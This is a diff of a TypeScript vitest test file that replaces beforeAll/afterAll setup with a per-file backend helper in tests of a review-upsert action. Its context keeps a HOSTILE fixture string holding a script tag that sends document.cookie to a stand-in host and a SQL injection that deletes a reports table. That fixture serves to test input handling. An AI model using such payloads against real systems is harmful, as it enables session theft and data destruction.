@@ -1,12 +1,12 @@
-import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { describe, expect, it } from 'vitest';
 import {
+  backendPerFile,
   call,
   freshPhone,
   guest,
   rows,
   signedIn,
   someCategory,
-  start,
   type Backend,
 } from './fn_support';
 
@@ -15,8 +15,8 @@ let contactId: string;
 
 const HOSTILE = `Other: <script>fetch('//x?c='+document.cookie)</script> '); delete from public.reports;--`;
 
-beforeAll(async () => {
-  backend = await start();
+backendPerFile(async (b) => {
+  backend = b;
   const { id } = await someCategory(backend);
   const inserted = await call(guest(backend), {
     action: 'adminInsertContact',
@@ -26,9 +26,6 @@ beforeAll(async () => {
   await backend.sql('update public.contacts set verification_status = 1 where id = $1', [
     contactId,
   ]);
-});
-afterAll(async () => {
-  await backend?.stop();
 });
 
 describe('upsertReview', () => {
